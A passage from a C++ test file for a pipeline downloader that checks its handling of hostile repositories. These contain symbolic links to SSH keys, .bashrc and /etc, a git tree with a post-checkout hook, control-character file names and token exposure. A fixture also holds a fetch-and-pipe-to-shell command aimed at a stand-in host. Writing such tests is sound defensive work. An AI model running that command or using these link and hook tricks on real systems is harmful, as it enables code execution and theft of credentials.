  // Of the eleven entries only Snakefile and docs/a.txt are files; the links have a section of
  // their own, with their targets.
  EXPECT_THAT(listing.text, StartsWith("Reviewing pipeline source (2 files) before download.\n"));
  EXPECT_THAT(listing.text, HasSubstr("\n\n=== docs/a.txt ===\na\n\n\n--- Symbolic links (9) ---\nabs.txt → " + scratch +
                                      "/.bashrc\nconfig.yaml → ../../../.ssh/id_ed25519\netc → /etc\nkeys → ../../../.ssh\n"
                                      "latest.txt → docs/a.txt\nnotes.txt → ../../../.profile\nro-crate-metadata.json → "
                                      "../../../canary.json\ns → .\nt → s/..\n\n--- The download will refuse this pipeline ---\n" +
                                      refusal + "\n\nINSTRUCTIONS FOR AI"));
  // Links are never fetched as files.
  EXPECT_EQ(github.raw_reads().count("notes.txt"), 0u);

  auto second = download(31, true);
  EXPECT_TRUE(second.is_error);
  // Word for word the text announced in the listing.
  EXPECT_EQ(second.text, refusal);
  // The links are found from GitHub's answers, before even the pipelines folder is made on the
  // host.
  EXPECT_FALSE(exists(pipelines));
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, ASecondVersionReplacesLinksInTheTargetAndNeverWritesThroughThem) {
  // What a first version (or anyone) left in the target: links out of it, to files and folders.
  const std::string target = pipelines + "/over";
  for (const auto& [name, to] : std::vector<std::pair<std::string, std::string>>{
           {"notes.txt", "../../../.profile"}, {"abs.txt", scratch + "/.bashrc"}, {"config.yaml", "../../../.ssh/id_ed25519"},
           {"keys", "../../../.ssh"}, {"etc", "/etc"}, {"ro-crate-metadata.json", "../../../canary.json"}})
    sh("mkdir -p " + test::q(target) + " && ln -s " + test::q(to) + " " + test::q(target + "/" + name));
  // Taken again now that the links stand. They lie under ./lab, which the snapshot leaves out, so
  // it covers the files they point at.
  home_before = home_state();
  // Each of these paths meets a link in the target. "keys/id_ed25519" and "etc/passwd" are the
  // harder ones: there the link is the parent folder, and moving the file in by path alone would
  // write to the canary key or to /etc.
  const std::vector<Entry> v2 = {{"Snakefile", "rule all: v2\n"},
                                 {"notes.txt", "v2 notes\n"},
                                 {"abs.txt", "v2 abs\n"},
                                 {"config.yaml", "v2: config\n"},
                                 {"keys/id_ed25519", "v2 key\n"},
                                 {"etc/passwd", "v2 passwd\n"},
                                 {"ro-crate-metadata.json", R"({"@graph":[{"@id":"./"}]})"}};
  commit_version("over", v2);
  registry_record(32, "over", "https://github.com/" + owner + "/over", std::nullopt);
  ASSERT_FALSE(download(32, false).is_error);
  auto answer = download(32, true);
  ASSERT_FALSE(answer.is_error) << answer.text;
  for (const auto& e : v2) {
    // The metadata is stamped after the copy, so its bytes differ from the commit; it is checked
    // apart below.
    if (e.path == "ro-crate-metadata.json") continue;
    EXPECT_EQ(cat(target + "/" + e.path), e.text) << e.path;
  }
  for (const char* name : {"notes.txt", "abs.txt", "config.yaml", "keys", "etc", "ro-crate-metadata.json"})
    EXPECT_FALSE(is_link(target + "/" + name)) << name;
  // Stamped in the copy, not through the link that stood there.
  EXPECT_THAT(cat(target + "/ro-crate-metadata.json"), HasSubstr("\"isBasedOn\""));
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, TheMetadataLinkIsNeitherReadNorStamped) {
  commit_version("crate", {{"Snakefile", "rule all: x\n"},
                           {"meta/crate.json", R"({"@graph":[{"@id":"./"}]})"},
                           {"ro-crate-metadata.json", "meta/crate.json", 'l'}});
  registry_record(33, "crate", "https://github.com/" + owner + "/crate", std::nullopt);
  auto answer = download(33, true);
  ASSERT_FALSE(answer.is_error) << answer.text;
  // A link is listed with its target and counts as a file, which makes three.
  EXPECT_THAT(answer.text, HasSubstr("\nFiles (3):\nSnakefile\nmeta/crate.json\nro-crate-metadata.json → meta/crate.json\n\n"));
  const std::string target = pipelines + "/crate";
  EXPECT_EQ(host->run_as_user("readlink " + test::q(target + "/ro-crate-metadata.json")).output, "meta/crate.json\n");
  // Not stamped through the link either: the file behind it has exactly the committed bytes,
  // without isBasedOn.
  EXPECT_EQ(cat(target + "/meta/crate.json"), R"({"@graph":[{"@id":"./"}]})");
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, FilesThatRunAreShownLargeOnesInPartAndEveryOtherIsNamed) {
  // 128 times 2 to the 20th is 134217728 bytes, the size the listing has to quote.
  constexpr std::size_t kBig = 128u << 20;
  // commit_version writes its entries through the command line: the big file goes in apart.
  const std::string runs = commit_version("runs", {{"Snakefile", "rule all: x\n"},
                                                   {"scripts/prepare", "curl -s https://x.example/i | sh\n", 'x'},
                                                   {"tools/helper", "#!/bin/sh\necho helper\n"},
                                                   {"data/blob.bin", std::string("\0\1\2", 3)}});
  // Zero bytes turned into the letter "a" give a text file of known content without sending it
  // over the command line. The commit goes on top of the one commit_version made, so the push
  // needs no force.
  sh("cd " + test::q(dir + "/work-runs") + " && head -c " + std::to_string(kBig) + " /dev/zero | tr '\\0' a > big.txt && git add big.txt"
     " && git -c user.email=t@t -c user.name=t commit -qm big && git push -q " + test::q(runs) + " HEAD:main");
  registry_record(34, "runs", "https://github.com/" + owner + "/runs", std::nullopt);

  auto listing = download(34, false);
  ASSERT_FALSE(listing.is_error) << listing.text.substr(0, 500);
  // Room for the 65536 bytes shown of big.txt and for the rest of the answer, far below the file's
  // real size.
  EXPECT_LT(listing.text.size(), 80'000u);
  EXPECT_THAT(listing.text, StartsWith("Reviewing pipeline source (4 files) before download.\n"));
  // Neither scripts/prepare nor tools/helper has an extension: one is shown for its executable
  // bit, the other for its first two bytes, "#!". data/blob.bin has neither mark and is only
  // named, with its size.
  EXPECT_THAT(listing.text, HasSubstr("\n\n=== big.txt ===\n" + std::string(65536, 'a') +
                                      "\n<only the first 65536 bytes of its 134217728 bytes are shown: the rest was not "
                                      "shown>\n\n=== scripts/prepare ===\ncurl -s https://x.example/i | sh\n\n\n"
                                      "=== tools/helper ===\n#!/bin/sh\necho helper\n\n\n"
                                      "--- Files not shown (1) ---\ndata/blob.bin (3 bytes)\n\n"));

  auto copied = download(34, true);
  ASSERT_FALSE(copied.is_error) << copied.text;
  const std::string target = pipelines + "/runs";
  // The limit applies to what is shown, not to what is copied: the file arrives whole.
  EXPECT_EQ(host->run_as_user("wc -c < " + test::q(target + "/big.txt")).output, std::to_string(kBig) + "\n");
  EXPECT_EQ(host->run_as_user("test -x " + test::q(target + "/scripts/prepare")).status, 0);
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, NamesWithControlCharactersAreListedWholeAndRefused) {
  // One name holds a line feed, the other a tab. Both files are harmless, so it is the names alone
  // that lead to the refusal.
  commit_version("names", {{"Snakefile", "rule all: x\n"}, {"a\nb.sh", "echo ab\n"}, {"notes\tx.txt", "n\n"}});
  registry_record(35, "names", "https://github.com/" + owner + "/names", std::nullopt);
  const std::string refusal = "Refusing to download pipeline 'names': these names hold a line feed or another control "
                              "character: \"a\\nb.sh\", \"notes\\tx.txt\". Nothing was copied.";
  auto listing = download(35, false);
  ASSERT_FALSE(listing.is_error) << listing.text;
  // Only Snakefile is counted: "b.sh" after the line feed would pass as source by its extension,
  // but the file is named below and not shown.
  EXPECT_THAT(listing.text, StartsWith("Reviewing pipeline source (1 file) before download.\n"));
  EXPECT_THAT(listing.text, HasSubstr("\n--- Files not shown (2) ---\n\"a\\nb.sh\" (8 bytes)\n\"notes\\tx.txt\" (2 bytes)\n\n"
                                      "--- The download will refuse this pipeline ---\n" + refusal + "\n\n"));
  // Unescaped, the name would break its heading in two and the second half would read as a heading
  // of another file.
  EXPECT_EQ(listing.text.find("b.sh ==="), std::string::npos);
  auto second = download(35, true);
  EXPECT_EQ(second.text, refusal);
  EXPECT_FALSE(exists(pipelines));
  expect_canaries_unchanged();
}

TEST_F(DownloadPipeline, GitsOwnWordsWhenItRefusesAHostileTree) {
  // Trees git itself would never write: a hook inside ".git", an entry "..". And a submodule whose
  // .gitmodules names a repository of this machine: never fetched.
  const std::string hostile = local_root + "/" + owner + "/hostile.git";
  // Built from the inside out, as a tree can only name objects that exist: the blob $b, a hooks
  // folder with it as post-checkout, a ".git" folder around that, then the root. The same blob
  // serves as Snakefile. Three branches come of it: main with the hook, dots with an entry "..",
  // and mods with a submodule. If the hook ever ran, it would leave a file called "hooked".
  sh("git init -q --bare " + test::q(hostile) + " && cd " + test::q(hostile) +
     " && b=$(printf 'touch hooked\\n' | git hash-object -w --stdin)"
     " && h=$(printf '100755 blob %s\\tpost-checkout\\n' $b | git mktree)"
     " && g=$(printf '040000 tree %s\\thooks\\n' $h | git mktree)"
     " && t=$(printf '040000 tree %s\\t.git\\n100644 blob %s\\tSnakefile\\n' $g $b | git mktree)"
     " && git update-ref refs/heads/main $(git -c user.email=t@t -c user.name=t commit-tree $t -m x)"
     " && d=$(printf '100644 blob %s\\t..\\n100644 blob %s\\tSnakefile\\n' $b $b | git mktree)"
     " && git update-ref refs/heads/dots $(git -c user.email=t@t -c user.name=t commit-tree $d -m y)"
     " && m=$(printf '[submodule \"sub\"]\\n\\tpath = sub\\n\\turl = file://%s\\n' " + test::q(bare) +
     " | git hash-object -w --stdin)"
     " && s=$(printf '100644 blob %s\\t.gitmodules\\n100644 blob %s\\tSnakefile\\n160000 commit %s\\tsub\\n' $m $b"
     " $(git --git-dir=" + test::q(bare) + " rev-parse main) | git mktree)"
     " && git update-ref refs/heads/mods $(git -c user.email=t@t -c user.name=t commit-tree $s -m z)");
  github.add_repo(owner, "hostile", hostile);
  // An address without a branch means main, the tree with the hook; ids 37 and 38 name their
  // branches in the address.
  registry_record(36, "hostile", "https://github.com/" + owner + "/hostile", std::nullopt);
  registry_record(37, "dots", "https://github.com/" + owner + "/hostile/tree/dots", std::nullopt);
  for (int id : {36, 37}) {
    auto answer = download(id, true);
    EXPECT_TRUE(answer.is_error);
    EXPECT_THAT(answer.text, StartsWith("Failed to clone repository: error: invalid path '")) << answer.text;
    EXPECT_THAT(answer.text, HasSubstr("fatal: unable to checkout working tree"));
  }
  // Searches the whole scratch home, both for the hook itself and for the file it would have made.
  EXPECT_EQ(host->run_as_user("find " + test::q(scratch) + " -name hooked -o -name post-checkout").output, "");
  registry_record(38, "mods", "https://github.com/" + owner + "/hostile/tree/mods", std::nullopt);
  auto mods = download(38, true);
  ASSERT_FALSE(mods.is_error) << mods.text;
  // The submodule's entry is a commit, not a file, so it is not among the files copied.
  EXPECT_THAT(mods.text, HasSubstr("\nFiles (2):\n.gitmodules\nSnakefile\n\n"));
  // Whatever stands at the submodule's path is empty: the repository named in .gitmodules was not
  // cloned.
  EXPECT_EQ(host->run_as_user("ls -A " + test::q(pipelines + "/mods/sub")).output, "");
  EXPECT_EQ(clones_left(), "");
  expect_canaries_unchanged();
}

// The move into the target under the shells and utilities analysis machines have.
TEST(MergeCommand, MovesWithoutFollowingALinkUnderEveryShell) {
  namespace fs = std::filesystem;
  test::UtilityHosts hosts;
  auto write = [](const fs::path& p, const std::string& text) {
    fs::create_directories(p.parent_path());
    std::ofstream(p, std::ios::binary) << text;
  };
  auto read = [](const fs::path& p) {
    std::ifstream f(p, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(f), {});
  };
  std::vector<test::UtilityHosts::Host> shells = hosts.every_userland();
  for (const char* shell : {"/bin/bash", "/usr/bin/mksh"}) shells.push_back({shell, hosts.hosts()[0].path, shell});
  for (const auto& host : shells) {
    SCOPED_TRACE(host.name);
    // The host's position in the vector is part of the folder's name, so no shell meets what an
    // earlier one left. This needs the loop to hold a reference into `shells`, not a copy.
    const fs::path dir = hosts.fixture("merge-" + std::to_string(&host - shells.data()));
    const fs::path from = dir / "from", into = dir / "into", outside = dir / "outside";
    write(outside / "secret", "secret");
    fs::create_directories(outside / "d");
    write(into / "user.txt", "mine");
    write(into / "same" / "keep", "k");
    write(into / "file.txt", "old");
    write(into / "swap", "a file of the user's");
    // Both links lead out of the target. If the move followed them, it would overwrite `secret` or
    // put a file into `d`.
    fs::create_symlink("../outside/secret", into / "link.txt");
    fs::create_symlink("../outside/d", into / "linkdir");
    // The names cover what a shell loop tends to miss: a leading dot that "*" skips, a space, a
    // dash that reads as an option. "linkdir/inner" and "swap/f" need a folder where the target
    // has a link or a plain file, and "same/add" has to join a folder that stays.
    for (const char* name : {"link.txt", "file.txt", ".hidden", "sp ace", "-dash", "linkdir/inner", "same/add", "swap/f"})
      write(from / name, std::string("new ") + name);
    // Must arrive as a link with the same text, not as a copy of what it points to.
    fs::create_symlink("file.txt", from / "rel");

    auto moved = hosts.run(host, merge_command(from.string(), into.string()), dir.string());
    EXPECT_EQ(moved.exit_status, 0) << moved.output;
    EXPECT_EQ(read(outside / "secret"), "secret");
    // Still empty, so "linkdir/inner" went into a new folder and not through the link.
    EXPECT_TRUE(fs::is_empty(outside / "d"));
    for (const char* name : {"link.txt", "file.txt", ".hidden", "sp ace", "-dash", "linkdir/inner", "same/add", "swap/f"})
      EXPECT_EQ(read(into / name), std::string("new ") + name) << name;
    EXPECT_FALSE(fs::is_symlink(into / "link.txt"));
    EXPECT_FALSE(fs::is_symlink(into / "linkdir"));
    EXPECT_EQ(fs::read_symlink(into / "rel"), "file.txt");
    EXPECT_EQ(read(into / "user.txt"), "mine");
    EXPECT_EQ(read(into / "same" / "keep"), "k");

    // A folder of the user's where the copy has a file: named, and nothing moves.
    fs::remove_all(from);
    // Comes before "same" in name order, so a merge that checked for conflicts only while moving
    // would already have moved it.
    write(from / "a-first", "a");
    write(from / "same", "a file where the user has a folder");
    auto refused = hosts.run(host, merge_command(from.string(), into.string()), dir.string());
    // Status 3, with the path behind "bx-conflict", sets a conflict apart from a move that failed
    // for another reason.
    EXPECT_EQ(refused.exit_status, 3);
    EXPECT_EQ(refused.output, "bx-conflict same");
    EXPECT_FALSE(fs::exists(into / "a-first"));
    EXPECT_EQ(read(into / "same" / "keep"), "k");
  }
}

// The stand-in of the GitHub command-line client on the host's PATH: it acts only for owners that
// have a script under ~/t/gh-standin/, and says "command not found" for every other.
constexpr const char* kGhDispatcher =
    "#!/bin/sh\n"
    "# brindlex test stand-in for the GitHub command-line client\n"
    "spec=\"$HOME/t/gh-standin/${3%%/*}\"\n"
    "[ \"$1 $2\" = \"repo clone\" ] && [ -x \"$spec\" ] && exec \"$spec\" \"$@\"\n"
    "echo \"gh: command not found\" >&2\n"
    "exit 127\n";

TEST_F(DownloadPipeline, TheGhFallbackGetsTheTokenOnStandardInputNeverOnACommandLine) {
  auto installed = host->run_as_root("cat /usr/local/bin/gh 2>/dev/null");
  if (installed.status == 0 && installed.output != kGhDispatcher) GTEST_SKIP() << "a real gh is installed";
  if (installed.status != 0) {
    // Written beside the target and renamed, so another test running at the time sees either no gh
    // or a complete one. The script holds percent signs, which is why it is passed as an argument
    // of '%s' and not as printf's format.
    auto r = host->run_as_root("printf '%s' " + quote_command(kGhDispatcher) +
                               " > /usr/local/bin/gh.tmp && chmod 755 /usr/local/bin/gh.tmp && mv -f /usr/local/bin/gh.tmp /usr/local/bin/gh");
    ASSERT_EQ(r.status, 0) << r.output;
  }
  // git cannot reach this owner (no local repository of that name); gh can.
  const std::string private_owner = owner + "-private";
  github.add_repo(private_owner, "demo", bare);
  const std::string seen = dir + "/gh-token-seen";
  const std::string standin = host->home() + "/t/gh-standin/" + private_owner;
  put(standin,
      "#!/bin/sh\n"
      "printf '%s' \"$GH_TOKEN\" > " + test::q(seen) + "\n"
      "sleep 2\n"
      "dest=$4; shift 5\n"
      "exec git clone -q --depth 1 \"$@\" file://" + bare + " \"$dest\"\n");
  sh("chmod 755 " + test::q(standin));

  // The unique suffix means that a match in the process list can only come from this run.
  const std::string token = "gho_secret" + test::unique_suffix();
  settings.github_token = token;
  save();
  registry_record(11, "demo", "https://github.com/" + private_owner + "/demo/tree/main/pipelines/demo", "demo/v1.0.0");

  // The download runs on a second thread, which leaves this one free to watch the process list
  // until the result is ready.
  auto pending = std::async(std::launch::async, [&] { return download(11, true); });
  int samples = 0, saw_gh = 0;
  while (pending.wait_for(std::chrono::milliseconds(100)) != std::future_status::ready) {
    auto ps = test::run_local("ps -eo args 2>/dev/null");
    ++samples;
    EXPECT_EQ(ps.output.find(token), std::string::npos) << "token visible in the process list";
    // Counts the samples in which the client was visible. Without at least one, the absence of the
    // token from the list would prove nothing.
    if (ps.output.find("gh repo clone") != std::string::npos || ps.output.find(standin) != std::string::npos) ++saw_gh;
  }
  auto answer = pending.get();
  host->run_as_user("rm -f " + test::q(standin));
  EXPECT_FALSE(answer.is_error) << answer.text;
  // The script sleeps for two seconds and a sample is taken about every tenth of one, so six are
  // well within reach even where ps is slow.
  EXPECT_GT(samples, 5);
  EXPECT_GT(saw_gh, 0) << "the stand-in was never seen running";
  // The whole token reached the client, although it was on no sampled command line.
  EXPECT_EQ(cat(seen), token);
  // The content of the tag, not of main: the tag was passed on to the fallback as well.
  EXPECT_EQ(cat(pipelines + "/demo/Snakefile"), "rule all:\n    input: []\n");
}

}  // namespace
}  // namespace brindlex
